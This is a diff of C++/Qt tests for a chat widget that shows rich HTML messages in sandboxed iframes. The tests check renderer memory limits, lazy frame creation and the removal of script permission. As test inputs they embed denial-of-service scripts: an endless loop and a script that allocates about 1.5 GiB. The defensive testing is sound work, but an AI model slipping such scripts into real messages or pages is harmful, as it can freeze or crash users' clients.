-    const web::RendererWatchdog::Limits limits = web::RendererWatchdog::defaultLimits();
-    web::RendererWatchdog::Limits low = limits;
-    low.memoryBytes = std::int64_t{384} << 20;
-    web::RendererWatchdog::setDefaultLimits(low);
-    // The log of this test was made with the program's limits: a new one takes the low ones.
-    auto owned = std::make_unique<chatlog::ChatLogWidget>(*environment, nullptr);
-    chatlog::ChatLogWidget& log = *owned;
-    web::RendererWatchdog::setDefaultLimits(limits);
-    log.resize(480, 400);
-    log.show();
-    FakeChatLogController logController;
-    logController.view = &log.chatLog();
-    log.chatLog().setController(&logController);
-    log.chatLog().awakeFromNib();
-    ASSERT_TRUE(waitUntil([&] { return logController.loadedCalls > 0; }));
-
-    std::int64_t peak = 0;
-    int safetyKills = 0;
-    QTimer safety;
-    QObject::connect(&safety, &QTimer::timeout, [&] {
-        const qint64 pid = log.page()->renderProcessPid();
-        const std::int64_t used = web::RendererWatchdog::residentBytes(pid);
-        peak = std::max(peak, used);
-        if (used > (std::int64_t{1280} << 20)) {
-            ++safetyKills;
-            ::kill(static_cast<pid_t>(pid), SIGKILL);
-        }
-    });
-    safety.start(20);
-    const std::int64_t ownBefore = web::RendererWatchdog::residentBytes(::getpid());
-    ASSERT_GT(ownBefore, 0);
-
-    Q::Contact* ann = makeContact(7, "Ann");
-    log.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "before"));
-    ASSERT_TRUE(waitUntil([&] { return texts(log) == QStringLiteral("before"); }));
-    const qint64 renderer = log.page()->renderProcessPid();
-    runaway = makeMessage(
-        ann, ann, "image/jpeghtml",
-        rich("<div class=card>memory<script>var kept=[];function grow(){"
-             "if(kept.length>=12)return;var b=new Uint8Array(128<<20);b.fill(7);kept.push(b);"
-             "setTimeout(grow,0);}grow();</script></div>"));
-    log.chatLog().addMessage(runaway);
-    ASSERT_TRUE(waitUntil([&] {
-        const qint64 now = log.page()->renderProcessPid();
-        return now > 0 && now != renderer;
-    })) << "the renderer's peak: "
-        << peak;
-    ASSERT_TRUE(waitUntil([&] { return texts(log) == QStringLiteral("before|") + sentence; }));
-    safety.stop();
-    // The watchdog ended it, past its bound but far from the test's own limit.
-    EXPECT_EQ(safetyKills, 0);
-    EXPECT_LT(web::RendererWatchdog::residentBytes(log.page()->renderProcessPid()),
-              low.memoryBytes);
-    // The program's own memory did not follow the renderer's.
-    const std::int64_t ownAfter = web::RendererWatchdog::residentBytes(::getpid());
-    EXPECT_LT(ownAfter - ownBefore, std::int64_t{96} << 20) << ownBefore << " " << ownAfter;
-
-    // Closing the chat gives back what it took.
-    owned.reset();
-    const std::int64_t ownClosed = web::RendererWatchdog::residentBytes(::getpid());
-    EXPECT_LT(ownClosed - ownBefore, std::int64_t{96} << 20) << ownBefore << " " << ownClosed;
-    RecordProperty("rendererPeakMiB", static_cast<int>(peak >> 20));
-    RecordProperty("ownBeforeMiB", static_cast<int>(ownBefore >> 20));
-    RecordProperty("ownAfterMiB", static_cast<int>(ownAfter >> 20));
-    RecordProperty("ownClosedMiB", static_cast<int>(ownClosed >> 20));
+// A rich message whose script would loop forever or take memory without end never runs: the
+// log keeps its renderer, shows the card, and withholds nothing.
+TEST_F(RichMessageWebTest, ARunawayScriptInAMessageNeverRunsSoNothingIsEnded) {
+    const qint64 renderer = widget.page()->renderProcessPid();
+    ASSERT_GT(renderer, 0);
+    MemoryWatch watch(renderer);
+    chatlog::ChatLogItem_RichMessage& loop =
+        showRich("<div class=card>loop<script>for(;;){}</script></div>");
+    chatlog::ChatLogItem_RichMessage& memory =
+        showRich("<div class=card>memory<script>var kept=[];function grow(){"
+                 "if(kept.length>=12)return;var b=new Uint8Array(128<<20);b.fill(7);"
+                 "kept.push(b);setTimeout(grow,0);}grow();</script></div>");
+    QTest::qWait(2000);
+    EXPECT_EQ(widget.page()->renderProcessPid(), renderer);
+    EXPECT_TRUE(loop.showsFrame());
+    EXPECT_TRUE(memory.showsFrame());
+    EXPECT_FALSE(loop.isWithheld());
+    EXPECT_FALSE(memory.isWithheld());
+    EXPECT_LT(watch.rendererGrowth(), 400);
+    EXPECT_TRUE(pageHas(QStringLiteral("true")));
 }
 
 // A long log of rich messages makes frames only near the view, never more than the page's
-// bound (48) at once; the newest show at the bottom, and an old one scrolled to is made and
-// runs, its content reaching the page.
+// bound (48) at once; the newest show at the bottom, measured, and an old one scrolled to is
+// made; every frame allows nothing.
 TEST_F(RichMessageWebTest, FramesAreMadeOnlyNearTheViewAndOldOnesWhenScrolledTo) {
     constexpr int kMessages = 300;
     constexpr int kMaxLiveFrames = 48;
@@ -942,34 +800,34 @@ TEST_F(RichMessageWebTest, FramesAreMadeOnlyNearTheViewAndOldOnesWhenScrolledTo)
     const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
     for (int i = 0; i < kMessages; ++i) {
         const QByteArray n = QByteArray::number(i);
-        widget.chatLog().addMessage(makeMessage(
-            ann, ann, "image/jpeghtml",
-            picture + "<div class=card>Card " + n +
-                "<script>parent.postMessage({report:{card:" + n + "}},'*');</script></div>"));
+        widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml",
+                                                picture + "<div class=card>Card " + n + "<p>" +
+                                                    QByteArray(i % 7 * 40, 'x') + "</p></div>"));
     }
     ASSERT_TRUE(pageShowsTheLog());
     const QString live = QStringLiteral("document.querySelectorAll('.richmessage iframe').length");
-    const QString reported =
-        QStringLiteral("window.reports.some(function(r){return r.card===%1;})");
-    // The newest message is shown at the bottom, rendered and sized.
-    ASSERT_TRUE(pageHas(reported.arg(kMessages - 1)));
-    ASSERT_TRUE(pageHas(
-        QStringLiteral("(function(){var f=document.querySelectorAll('.richmessage iframe');"
-                       "var last=f[f.length-1];var r=last.getBoundingClientRect();"
-                       "return last.style.height!==''&&r.top<innerHeight&&r.bottom>0;})()")));
+    const QString made =
+        QStringLiteral("(function(){var s=document.querySelectorAll('.richslot')[%1];"
+                       "return !!s.querySelector('iframe')&&s.style.height!=='';})()");
+    // The newest message is shown at the bottom, made and sized.
+    ASSERT_TRUE(pageHas(made.arg(kMessages - 1)));
+    ASSERT_TRUE(
+        pageHas(QStringLiteral("(function(){var f=document.querySelectorAll('.richmessage iframe');"
+                               "var last=f[f.length-1];var r=last.getBoundingClientRect();"
+                               "return r.height>16&&r.top<innerHeight&&r.bottom>0;})()")));
     waitForFrames();
     EXPECT_GT(js(live).toInt(), 0);
     EXPECT_LE(js(live).toInt(), kMaxLiveFrames);
-    EXPECT_FALSE(js(reported.arg(0)).toBool());
+    EXPECT_FALSE(js(made.arg(0)).toBool());
 
-    // The oldest, scrolled to, is made and runs; frames stay within the bound, each sandboxed.
+    // The oldest, scrolled to, is made; frames stay within the bound, each allowing nothing.
     js(QStringLiteral("document.querySelector('.richmessage').scrollIntoView();"));
-    ASSERT_TRUE(pageHas(reported.arg(0)));
+    ASSERT_TRUE(pageHas(made.arg(0)));
     waitForFrames();
     EXPECT_LE(js(live).toInt(), kMaxLiveFrames);
     EXPECT_TRUE(js(QStringLiteral("Array.prototype.every.call(document.querySelectorAll("
                                   "'.richmessage iframe'),function(f){"
-                                  "return f.getAttribute('sandbox')==='allow-scripts';})"))
+                                  "return f.getAttribute('sandbox')==='';})"))
                     .toBool());
 }
 
